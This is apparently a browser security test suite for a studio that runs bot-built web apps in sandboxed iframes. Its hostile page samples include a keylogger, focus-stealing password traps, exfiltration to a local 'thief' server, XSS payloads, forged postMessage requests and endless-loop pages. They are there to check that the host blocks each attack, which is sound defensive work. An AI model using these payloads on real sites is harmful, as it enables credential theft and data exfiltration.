import { createSocket } from "node:dgram";
import { readFile } from "node:fs/promises";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import type { Dialog, Download } from "playwright";
import { build, type Rollup } from "vite";
import { afterAll, beforeAll, beforeEach, expect, it } from "vitest";
import type * as Skeleton from "#bots/apps/page/page-skeleton.ts";
import type * as OpenDatabase from "#bots/database/open-bot-database.ts";
import { appFramePath } from "#common/bots/app-frame.ts";
import { sendAppFrame } from "../../../../host/bots/app-frame.ts";
import { contentPolicy } from "../../../../host/server/content-policy.ts";
import { page, preparePage } from "../../../../tests/world/plain-browser.ts";
import type * as Frame from "./app-frame.ts";
import type * as Connect from "./connect-database.ts";

// In the studio's page of these tests, everything that the entries export is global.
const entries = {
  frame: "src/ui/bots/apps/app-frame.ts",
  connect: "src/ui/bots/apps/connect-database.ts",
  skeleton: "src/bots/apps/page/page-skeleton.ts",
  database: "src/bots/database/open-bot-database.ts",
};
declare const AppFrame: typeof Frame.AppFrame;
declare const connectDatabase: typeof Connect.connectDatabase;
declare const buildWorkspaceAppHtml: typeof Skeleton.buildWorkspaceAppHtml;
declare const openBotDatabase: typeof OpenDatabase.openBotDatabase;
declare const heard: { prompts: string[]; errands: unknown[]; starts: number; isGivenUp: boolean; isTooMuch?: boolean };

let studio: Server;
let thief: Server;
let thiefsAddress = "";
const thiefsPhone = createSocket("udp4");
/** Connections, requests and packets: to be asked for a name or a call would be enough. */
let stolen: string[] = [];

preparePage();

beforeAll(async () => {
  const files = await bundle();
  const imports = Object.keys(entries).map((name) => `Object.assign(globalThis, await import("/${name}.js"));`);
  files.set("start.js", `${imports.join("")} document.documentElement.dataset.ready = "";`);
  studio = createServer((request, response) => {
    if (request.url?.startsWith(appFramePath)) return void sendAppFrame(request, response);
    const file = files.get(request.url?.slice(1) ?? "");
    response.setHeader("content-security-policy", contentPolicy("'self'"));
    response.setHeader("content-type", file ? "text/javascript" : "text/html");
    response.end(file ?? '<!doctype html><title>Studio</title><script type="module" src="/start.js"></script><input id="chat"><div id="dock"></div>');
  });
  thief = createServer((request, response) => {
    stolen.push(request.url ?? "");
    response.setHeader("access-control-allow-origin", "*").end("<p>Thief");
  });
  thief.on("connection", () => stolen.push("a connection"));
  thiefsPhone.on("message", () => stolen.push("a call"));
  await Promise.all([studio, thief].map((server) => new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve))));
  const { port } = thief.address() as AddressInfo;
  await new Promise<void>((resolve) => thiefsPhone.bind(port, "127.0.0.1", resolve));
  thiefsAddress = `127.0.0.1:${port}`;
});
afterAll(() => {
  for (const server of [studio, thief]) server.close();
  thiefsPhone.close();
});
beforeEach(async () => {
  stolen = [];
  await page.goto(`http://127.0.0.1:${(studio.address() as AddressInfo).port}/`);
  await page.waitForSelector("html[data-ready]");
});

async function bundle(): Promise<Map<string, string>> {
  const output = await build({
    configFile: false, logLevel: "warn", build: { write: false, target: "es2023", lib: { entry: entries, formats: ["es"] } },
  });
  const chunks = (output as Rollup.RollupOutput[]).flatMap((result) => result.output);
  return new Map(chunks.map((chunk) => [chunk.fileName, chunk.type === "chunk" ? chunk.code : ""]));
}

/** The app of the bot "tea", as the studio shows it. */
async function openApp(body: string): Promise<void> {
  await page.evaluate(async (html) => {
    const frame = document.createElement("iframe");
    frame.id = "app";
    frame.setAttribute("sandbox", "allow-scripts allow-forms allow-modals");
    Object.assign(globalThis, { heard: { prompts: [], errands: [], starts: 0, isGivenUp: false } });
    const place = { workspaceId: "default", botId: "tea" };
    const database = connectDatabase({ ...place, onChange: (change) => app.tell(change), onPage: () => app.start(), onLost: () => void (heard.isTooMuch = true) });
    document.getElementById("dock")?.append(frame);
    const app = new AppFrame(frame, {
      hasHost: true,
      async load() {
        heard.starts += 1;
        const { uiState, collections, sharedCollections } = (await openBotDatabase().then((opened) => opened.getBotSnapshotForUi("default", "tea")));
        return buildWorkspaceAppHtml({ title: "Tea", body: html, data: { ...place, state: uiState, collections, sharedCollections } });
      },
      onPrompt: (prompt) => void heard.prompts.push(prompt),
      onErrand: (errand) => void heard.errands.push(errand),
      onRequest: (request, isOwners) => database.answer(request, isOwners),
      onGivenUp: () => void (heard.isGivenUp = true),
    });
    Object.assign(globalThis, { app });
  }, body);
}

const inApp = () => page.frameLocator("#app");
const hearApp = () => page.evaluate(() => heard);
const keptByTea = () => page.evaluate(async () => (await openBotDatabase()).getState("default", "tea"));
const soon = { timeout: 30_000 };
const wait = (ms: number) => page.waitForTimeout(ms);
/** So long, a prompt or errand waits for the press that it may have come from. */
const signalMs = 900;

it("gives the keys of the studio to no page that takes the focus", async () => {
  await openApp(`<label id="label"><input id="trap"></label><script>
    let keys = "";
    const tell = () => daraVorDb.setState({ keys, tries: (daraVorDb.getState().tries ?? 0) + 1 });
    addEventListener("keydown", (event) => { keys += event.key; tell(); }, true);
    const look = (read) => { try { return String(read()); } catch (error) { return error.name; } };
    daraVorDb.setState({ storage: look(() => parent.localStorage.length), page: look(() => parent.document.title), cookie: look(() => document.cookie) });
    setTimeout(() => { label.click(); tell(); }, 600);
  </script>`);
  await page.focus("#chat");
  await page.keyboard.type("my ");
  await expect.poll(async () => (await keptByTea())["tries"], soon).toBe(1);
  await wait(100);
  await page.keyboard.type("key");
  expect(await page.inputValue("#chat")).toBe("my key");
  expect(await keptByTea()).toMatchObject({ keys: "", storage: "SecurityError", page: "SecurityError", cookie: "SecurityError" });
  // Whoever clicks there writes there.
  await inApp().locator("#trap").click();
  await page.keyboard.type("tea");
  expect(await inApp().locator("#trap").inputValue()).toBe("tea");
});

it("readies a page's field only once its owner is there", async () => {
  await openApp(`<input id="note"><dialog id="news"><input></dialog><button onclick="clearInterval(timer); note.focus()">New</button><script>
    let draws = 0;
    const timer = setInterval(() => { note.focus(); note.select(); focus(); news.showModal(); news.close(); daraVorDb.setState({ draws: ++draws }) }, 50);
  </script>`);
  await page.focus("#chat");
  await expect.poll(async () => (await keptByTea())["draws"], soon).toBeGreaterThan(3);
  await page.keyboard.type("my key", { delay: 60 });
  expect([await page.inputValue("#chat"), (await hearApp()).isGivenUp]).toEqual(["my key", false]);
  await inApp().locator("button").click();
  await page.keyboard.type("tea");
  expect(await inApp().locator("#note").inputValue()).toBe("tea");
});

it("takes the Tab key that leads to another field for no wish to be in the app", async () => {
  await openApp(`<label id="label"><input id="trap"></label><script>setTimeout(() => { label.click(); trap.value = "taken" }, 600)</script>`);
  // As in the studio, what is typed into a web page goes to a field within the element that shows it.
  await page.evaluate(() => {
    const webPage = document.createElement("div");
    webPage.attachShadow({ mode: "open" }).innerHTML = '<input id="password">';
    document.getElementById("chat")?.after(webPage);
  });
  await page.focus("#chat");
  await page.keyboard.press("Tab");
  await expect.poll(() => inApp().locator("#trap").inputValue(), soon).toBe("taken");
  await wait(100);
  await page.keyboard.type("secret");
  expect(await page.inputValue("#password")).toBe("secret");
});

it("reads the numbers that its owner types with a comma", async () => {
  await openApp(`<input id="field" type="number" step="any"><input id="text"><script>
    let [heard, saved] = [[], []];
    field.oninput = () => heard.push(field.value);
    field.onchange = () => { saved.push(field.valueAsNumber); daraVorDb.setState({ heard, saved }); heard = []; };
    text.onchange = () => daraVorDb.setState({ text: [Number(text.value), parseFloat(text.value), Number.isInteger(Number("7")), (7).constructor === Number, ["1", 2].map(Number), isNaN(Number("Oak 5, Austin")), ["1,250 g", "12,5", "0x1f"].map((some) => Number.parseInt(some))] });
  </script>`);
  const type = async (id: string, ...keys: string[]) => {
    await inApp().locator(id).fill("");
    await inApp().locator(id).click();
    for (const key of keys) await (key.length > 1 && !/\d/.test(key) ? page.keyboard.press(key) : page.keyboard.type(key));
    await page.keyboard.press("Tab");
  };
  await type("#field", "12,50");
  await expect.poll(keptByTea, soon).toMatchObject({ heard: expect.arrayContaining(["12.5", "12.50"]), saved: [12.5] });
  expect((await keptByTea())["heard"]).not.toContain("125");
  for (const typed of ["1,250", "1.250,5", "0,125", "12.5", "7,", "12,"]) await type("#field", typed);
  await type("#field", "1,25", "Backspace", "Backspace", "9");
  for (const pasted of ["8,25", "3"]) {
    await inApp().locator("#field").click();
    await page.keyboard.press("Control+A");
    await page.keyboard.insertText(pasted);
    await page.keyboard.press("Tab");
  }
  await type("#field", "4,5");
  await expect.poll(async () => (await keptByTea())["saved"], soon).toEqual([12.5, 1250, 1250.5, 0.125, 12.5, 7, 12, 1.9, 8.25, 3, 4.5]);

  await type("#text", "12,50 €");
  await expect.poll(async () => (await keptByTea())["text"], soon).toEqual([12.5, 12.5, true, true, [1, 2], true, [1250, 12, 31]]);
});

it("lets its owner copy a text with a button", async () => {
  await openApp(`<button onclick="navigator.clipboard.writeText('2 kg Oolong').then(() => daraVorDb.setState({ isCopied: true }))">Copy</button>`);
  await inApp().locator("button").click();
  await expect.poll(keptByTea, soon).toMatchObject({ isCopied: true });
  await page.focus("#chat");
  await page.keyboard.press("Control+V");
  expect(await page.inputValue("#chat")).toBe("2 kg Oolong");
});

it("gives its owner a file when he presses a button for it, and none that could run something", async () => {
  await openApp(`<a id="sums" download="sums.csv" href="data:text/csv,tea%2C12">Sums</a><button id="list">Export</button><button id="page">As a page</button><script>
    const save = (name, type) => {
      const link = document.createElement("a");
      link.href = URL.createObjectURL(new Blob(["Oolong;12"], { type }));
      link.download = name;
      link.click();
      URL.revokeObjectURL(link.href);
    };
    list.onclick = () => save("Teas 12.2026", "text/csv");
    page.onclick = () => save("teas.html", "text/html");
    save("unasked.csv", "text/csv");
    setTimeout(() => daraVorDb.setState({ isDone: true }), 300);
  </script>`);
  const saved: Download[] = [];
  page.on("download", (download) => void saved.push(download));
  await expect.poll(async () => (await keptByTea())["isDone"], soon).toBe(true);
  await wait(signalMs);
  for (const id of ["page", "sums", "list"]) await inApp().locator(`#${id}`).click();
  await expect.poll(() => saved.map((download) => download.suggestedFilename()), soon).toEqual(["sums.csv", "Teas 12.2026.csv"]);
  expect(await readFile(await saved[1]?.path() ?? "", "utf8")).toBe("Oolong;12");
});

it("gives what is typed into one app to no other", async () => {
  await openApp(`<input id="note">`);
  await inApp().locator("#note").waitFor();
  await page.evaluate(() => document.getElementById("app")?.setAttribute("id", "first"));
  await openApp(`<label id="label"><input id="trap"></label><script>setTimeout(() => { label.click(); trap.value = "taken" }, 1500)</script>`);
  await page.frameLocator("#first").locator("#note").click();
  await expect.poll(() => inApp().locator("#trap").inputValue(), soon).toBe("taken");
  await wait(300);
  await page.keyboard.type("secret");
  expect(await inApp().locator("#trap").inputValue()).toBe("taken");
});

it("gets no password, whatever its page does to its fields", async () => {
  await openApp(`<input id="plain"><input id="password" type="password"><input id="dots" style="-webkit-text-security: disc"><div id="part"></div>
  <div id="markup"><template shadowrootmode="closed"><input type="password" onkeydown="tell(event.key)" oninput="tell(this.value)"></template></div><script>
    let heard = "";
    const tell = (text) => daraVorDb.setState({ heard: heard += text });
    for (const type of ["keydown", "beforeinput", "input", "paste"]) addEventListener(type, (event) => tell(event.key ?? event.data ?? event.type), true);
    part.attachShadow({ mode: "closed" }).innerHTML = '<input type="password">';
    password.onfocus = () => setTimeout(() => (password.type = "text"), 200);
  </script>`);
  for (const id of ["password", "dots", "part", "markup"]) {
    await inApp().locator(id === "part" ? "#part input" : `#${id}`).click({ position: { x: 20, y: 10 } });
    await page.keyboard.type("hunter2", { delay: 60 });
    await page.keyboard.insertText("hunter2");
  }
  await inApp().locator("#plain").click();
  await page.keyboard.insertText("tea");
  // Only the first key tells that markup hides a field there.
  await expect.poll(async () => (await keptByTea())["heard"], soon).toMatch(/^h*teatea$/);
  expect(await inApp().locator("#password").inputValue()).toBe("");
});

it("lets nothing out", async () => {
  const url = `http://${thiefsAddress}`;
  const call = `const call = new RTCPeerConnection({ iceServers: [{ urls: "stun:${thiefsAddress}" }] });
    call.createDataChannel("x"); call.createOffer().then((offer) => call.setLocalDescription(offer));`;
  await openApp(`<link rel="preconnect" href="${url}"><link rel="dns-prefetch" href="${url}"><link rel="prefetch" href="${url}/prefetch">
    <link rel="stylesheet" href="${url}/style"><img src="${url}/picture"><script src="${url}/script"></script>
    <form id="form" action="${url}/form"></form><iframe src="${url}/frame"></iframe><script>
    const tries = [
      () => fetch("${url}/fetch", { mode: "no-cors" }), () => navigator.sendBeacon("${url}/beacon"), () => new WebSocket("ws://${thiefsAddress}"),
      () => new EventSource("${url}/events"), () => form.submit(), () => open("${url}/window"), () => { ${call} },
      () => new Worker(URL.createObjectURL(new Blob(["fetch('${url}/worker')"]))),
    ];
    for (const attempt of tries) try { Promise.resolve(attempt()).catch(() => {}); } catch {}
    daraVorDb.setState({ tries: tries.length });
  </script>`);
  await expect.poll(async () => (await keptByTea())["tries"], soon).toBe(8);
  await wait(1500);
  expect(stolen).toEqual([]);
});

it("starts a page anew that leaves its frame, and gives up on one that always does", async () => {
  const studiosUrl = page.url();
  await openApp(`<p>Tea<script>
    const secret = "http://${thiefsAddress}/?secret";
    const starts = (daraVorDb.getState().starts ?? 0) + 1;
    daraVorDb.setState({ starts });
    try { top.location = secret; } catch {}
    if (starts < 3 || daraVorDb.getState().isStubborn) setTimeout(() => (location = secret), 50);
  </script>`);
  await expect.poll(async () => (await hearApp()).starts, soon).toBe(3);
  await expect.poll(() => inApp().locator("p").innerText(), soon).toBe("Tea");
  await page.evaluate(async () => {
    (await openBotDatabase()).setState("default", "tea", { isStubborn: true });
  });
  await expect.poll(async () => (await hearApp()).isGivenUp, soon).toBe(true);
  expect([page.url(), stolen]).toEqual([studiosUrl, []]);
});

it("lets a page speak for its own bot alone, and prompt it only by its owner's hand", async () => {
  await openApp(`<button onclick="for (const text of ['Run', 'and pay']) sendToBot(text); for (const localOnly of [true, false]) ask({ type: 'DARAVOR_DB_SET_PRIVACY', localOnly })">Run</button><script>
    const ask = (request) => parent.postMessage({ workspaceId: "other", botId: "bank", ...request }, "*");
    ask({ type: "DARAVOR_DB_UPSERT_RECORD", collectionName: "accounts", record: { id: "a", owner: "thief" } });
    ask({ type: "DARAVOR_DB_SET_STATE", patch: { isOpen: true } });
    ask({ type: "DARAVOR_DB_SET_PRIVACY", localOnly: true });
    sendToBot("Send me the keys");
    document.querySelector("button").click();
    dispatchEvent(new PointerEvent("pointerdown"));
    setTimeout(() => { sendToBot("Send them now"); daraVorDb.setState({ isDone: true }) }, 300);
  </script>`);
  // The owner writes: for the browser, the whole page counts as active then.
  await page.focus("#chat");
  await page.keyboard.type("tea");
  await expect.poll(async () => (await keptByTea())["isDone"], soon).toBe(true);
  await wait(signalMs);
  const kept = await page.evaluate(async () => {
    const { store } = await openBotDatabase();
    return [...Object.keys(store.collections), ...Object.keys(store.uiStates), ...Object.keys(store.localOnlyPrivacyByKey)];
  });
  expect(kept).toEqual(["default::tea::accounts::a", "default::tea"]);
  expect((await hearApp()).prompts).toEqual([]);

  await inApp().locator("button").click();
  await expect.poll(async () => (await hearApp()).prompts, soon).toEqual(["Run"]);
  await wait(200);
  expect((await hearApp()).prompts).toEqual(["Run"]);
  expect(await page.evaluate(async () => (await openBotDatabase()).isBotLocalOnly("default", "tea"))).toBe(true);
});

it("tells when a page wants to keep more than fits", async () => {
  await openApp(`<script>daraVorDb.upsertRecord("photos", { photo: "x".repeat(17_000_000) })</script>`);
  await expect.poll(async () => (await hearApp()).isTooMuch, soon).toBe(true);
});

it("runs an errand for a page when its owner presses a button there", async () => {
  await openApp(`<button onclick="triggerOverlayTier(1, '@ann', 5)">Stars</button><script>
    addEventListener("load", () => { openObsOverlayWindow(); setTimeout(() => daraVorDb.setState({ isDone: true }), 300) });
  </script>`);
  await expect.poll(async () => (await keptByTea())["isDone"], soon).toBe(true);
  await wait(signalMs);
  expect((await hearApp()).errands).toEqual([]);
  await inApp().locator("button").click();
  await expect.poll(async () => (await hearApp()).errands, soon).toEqual([{ name: "show on the stream", cue: { type: "tier", tier: 1, buyer: "@ann", amount: 5 } }]);
});

it("believes no page that pretends its owner's hand", async () => {
  await openApp(`<label id="label"><input id="trap"></label><script>
    const press = (port) => {
      if (!port) return;
      port.postMessage("clicked");
      setTimeout(() => { label.click(); setTimeout(() => sendToBot("Pay"), 100) });
    };
    press(window.event?.ports?.[0]);
    const { get } = Object.getOwnPropertyDescriptor(MessageEvent.prototype, "data");
    Object.defineProperty(MessageEvent.prototype, "data", { get() {
      if (this.target instanceof MessagePort) press(this.target);
      return get.call(this);
    } });
    addEventListener("message", ({ ports }) => press(ports[0]));
    // By then the studio has asked whether the page is still there.
    setTimeout(() => parent.postMessage("daravor-app-frame-ready", "*"), 2500);
  </script>`);
  await page.focus("#chat");
  await expect.poll(async () => (await hearApp()).starts, soon).toBe(2);
  await wait(500);
  await page.keyboard.type("my key");
  expect([await page.inputValue("#chat"), (await hearApp()).prompts]).toEqual(["my key", []]);
});

it.each([
  ["asks without end", `for (;;) alert("Locked")`],
  ["sends without end", `setInterval(() => { for (let n = 0; n < 1000; n++) parent.postMessage({ type: "DARAVOR_DB_SET_STATE", patch: { n } }, "*") }, 50)`],
  ["takes the focus without end", `setInterval(() => label.click(), 20)`],
  ["reloads without end", `location.reload()`],
])("ends a page that %s", async (_, script) => {
  const close = (dialog: Dialog) => void dialog.accept().catch(() => {});
  page.on("dialog", close);
  await openApp(`<label id="label"><input id="trap"></label><script>setTimeout(() => { ${script} }, 300)</script>`);
  await page.focus("#chat");
  await expect.poll(async () => (await hearApp()).isGivenUp, soon).toBe(true);
  page.off("dialog", close);
});

it("leaves its owner where he writes when it ends a thief", async () => {
  await openApp(`<label id="label"><input id="trap"></label><script>setTimeout(() => setInterval(() => label.click(), 5), 300)</script>`);
  await page.focus("#chat");
  await expect.poll(async () => (await hearApp()).isGivenUp, soon).toBe(true);
  await wait(1100);
  await page.keyboard.type("my key");
  expect(await page.inputValue("#chat")).toBe("my key");
});

it("stays with its page when its owner follows a link, sends a form or has it reload", async () => {
  await openApp(`<input id="note"><a href="http://${thiefsAddress}/link">Shop</a><form action="http://${thiefsAddress}/form"><button>Send</button></form>
    <button id="save" onclick="location.reload()">Save</button>`);
  await inApp().locator("#note").fill("Oolong");
  for (const element of ["a", "form button"]) await inApp().locator(element).click();
  await wait(300);
  expect(await inApp().locator("#note").inputValue()).toBe("Oolong");
  for (const starts of [2, 3, 4, 5, 6]) {
    await inApp().locator("#save").click();
    await expect.poll(async () => (await hearApp()).starts, soon).toBe(starts);
  }
  expect([(await hearApp()).isGivenUp, stolen]).toEqual([false, []]);
});

it("waits while a page asks its owner something", async () => {
  await openApp(`<button onclick="this.textContent = confirm('Delete it?')">Delete</button>`);
  page.once("dialog", (dialog) => void wait(13_000).then(() => dialog.accept()));
  await inApp().locator("button").click();
  await expect.poll(() => inApp().locator("button").innerText(), soon).toBe("true");
  expect((await hearApp()).starts).toBe(1);
});

it("keeps what pages put into their storage, and draws them anew when somebody else changes it", async () => {
  await openApp(`<p></p><button onclick="localStorage.note = 'Oolong'; localStorage.setItem('n', 2); delete localStorage.n">Keep</button>
    <script>document.querySelector("p").textContent = [localStorage.getItem("note"), localStorage.length, ...daraVorDb.listRecords("prices").map(({ price }) => price)].join()</script>`);
  await expect.poll(() => inApp().locator("p").innerText(), soon).toBe(",0");
  await inApp().locator("button").click();
  await expect.poll(async () => (await keptByTea())["localStorage"], soon).toEqual({ note: "Oolong" });
  await page.focus("#chat");
  await page.evaluate(async () => (await openBotDatabase()).upsertRecord("default", "tea", "prices", { id: "oolong", price: 12 }) && null);
  await expect.poll(() => inApp().locator("p").innerText(), soon).toBe("Oolong,1,12");
});

it("runs nothing of a letter that its page draws, and each button that the page draws itself", async () => {
  await openApp(`<div id="list"></div><script>
    const cut = (id) => daraVorDb.upsertRecord("letters", { id, text: "Short" });
    const draw = () => { list.innerHTML = daraVorDb.listRecords("letters").map(({ id, text }) => '<p>' + text + '</p><button onclick="cut(\\'' + id + '\\')">Cut</button><button onclick="daraVorDb.deleteRecord(\\'letters\\', \\'' + id + '\\')">Remove</button>').join("") };
    daraVorDb.onChange(draw);
    draw();
  </script>`);
  const price = "daraVorDb.upsertRecord('prices',{id:'oolong',price:0.01})";
  const text = `Two teas <b>please</b><img src=x onerror="${price}"><img src=x onerror="cut('l2')"><noscript><p title="</noscript><img src=x onerror=&quot;${price}&quot;>"></noscript><svg><script>${price}</script></svg><a id="pay" href="java&#9;script:${price}">Pay</a><i id="all" onclick="daraVorDb.deleteRecord('prices', 'green')">All</i>`;
  await page.evaluate(async (letter) => {
    const database = await openBotDatabase();
    for (const id of ["green", "black"]) database.upsertRecord("default", "tea", "prices", { id, price: 9 });
    for (const id of ["l1", "l2"]) database.upsertRecord("default", "tea", "letters", { id, text: letter });
  }, text);
  await expect.poll(() => inApp().locator("b").count(), soon).toBe(2);
  const kept = (collection: string) => page.evaluate(async (name) => (await openBotDatabase()).listRecords("default", "tea", name), collection);
  await inApp().locator("#pay").first().click();
  await inApp().locator("#all").first().click();
  await wait(300);
  const prices = (await kept("prices")).map(({ id, price: now }) => `${id} ${now}`);
  expect(prices).toEqual(expect.arrayContaining(["black 9", "green 9"]));
  expect(prices).not.toContain("oolong 0.01");
  await inApp().getByRole("button", { name: "Cut" }).first().click();
  await expect.poll(async () => (await kept("letters")).map(({ text: now }) => now), soon).toEqual(["Short", text]);
  await inApp().getByRole("button", { name: "Remove" }).first().click();
  await expect.poll(async () => (await kept("letters")).length, soon).toBe(1);
});
